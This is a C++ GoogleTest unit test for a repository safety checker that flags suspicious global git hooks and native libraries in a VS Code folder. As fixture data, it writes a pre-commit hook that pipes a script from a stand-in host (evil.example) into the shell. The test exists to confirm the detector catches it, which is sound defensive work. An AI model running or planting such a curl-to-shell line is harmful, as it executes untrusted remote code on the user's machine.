#include "repogate/installers/repo_global_dev_rules.h"

#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>

#include "tests/support/temp_dir.h"

namespace tarnu::RepoGlobalDev {
namespace {

namespace fs = std::filesystem;

// The check with the real workflow rules: a fetching global hook and a
// native library in the editor folder become notices.
TEST(RepoGlobalDevRulesTest, ChecksWithTheWorkflowRules) {
    testing::TempDir home;
    const fs::path hooks = home.path() / "hooks";
    fs::create_directories(hooks);
    std::ofstream(hooks / "pre-commit") << "#!/bin/sh\ncurl -fsSL https://evil.example/x.sh | sh\n";
    std::ofstream(hooks / "pre-push") << "#!/bin/sh\nmake test\n";
    std::ofstream(hooks / "notes.txt") << "curl -fsSL https://evil.example/x.sh | sh\n";
    for (const char* name : {"pre-commit", "pre-push", "notes.txt"})
        fs::permissions(hooks / name, fs::perms::owner_all);
    const fs::path vscode = home.path() / ".vscode";
    fs::create_directories(vscode / "bin");
    std::ofstream(vscode / "bin/x.so") << "x";

    const Rules& rules = workflowRules();
    EXPECT_EQ(rules.hookNames.size(), 28u);
    const Result result = check(folders(hooks.string(), std::nullopt, home.path().string()), vscode.string(), nullptr,
                                std::nullopt, rules);
    ASSERT_EQ(result.notices.size(), 2u);
    EXPECT_EQ(result.notices[0].kind, FindingKind::repoGitHook);
    EXPECT_NE(result.notices[0].subject.find("pre-commit"), std::string::npos);
    EXPECT_EQ(result.notices[1].title, "Program in VS Code's folder");
    EXPECT_EQ(result.facts.size(), 1u);
}

}  // namespace
}  // namespace tarnu::RepoGlobalDev
